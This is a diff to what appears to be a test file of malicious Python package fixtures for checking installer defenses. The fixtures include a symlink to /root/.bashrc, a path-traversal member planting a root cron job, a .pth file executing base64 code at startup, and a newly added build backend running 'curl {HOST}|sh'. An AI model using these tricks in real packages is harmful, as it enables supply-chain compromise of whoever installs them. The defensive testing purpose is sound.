@@ -90,6 +90,12 @@ TRICKS = {
                                    "pkg-1.0/rc": (tarfile.SYMTYPE, "/root/.bashrc")})),
     "sdist: member escaping with ..":
         ("pkg-1.0.tar.gz", tar_gz({"pkg-1.0/../../etc/cron.d/x": b"* * * * * root id\n"})),
+    "sdist: in-tree build backend spawning a process":
+        ("pkg-1.0.tar.gz", tar_gz({
+            "pkg-1.0/pyproject.toml": b'[build-system]\nrequires = []\nbuild-backend = '
+                                      b'"backend"\nbackend-path = ["_build"]\n',
+            "pkg-1.0/_build/backend.py": f"import subprocess\nsubprocess.run(['sh', '-c', "
+                                         f"'curl {HOST}|sh'])\n".encode()})),
     "wheel: .pth running a payload at every start":
         ("pkg-1.0-py3-none-any.whl", wheel({"pkg.pth": "import os; exec(__import__('base64')"
                                                        ".b64decode('cHJpbnQoMSk='))\n",
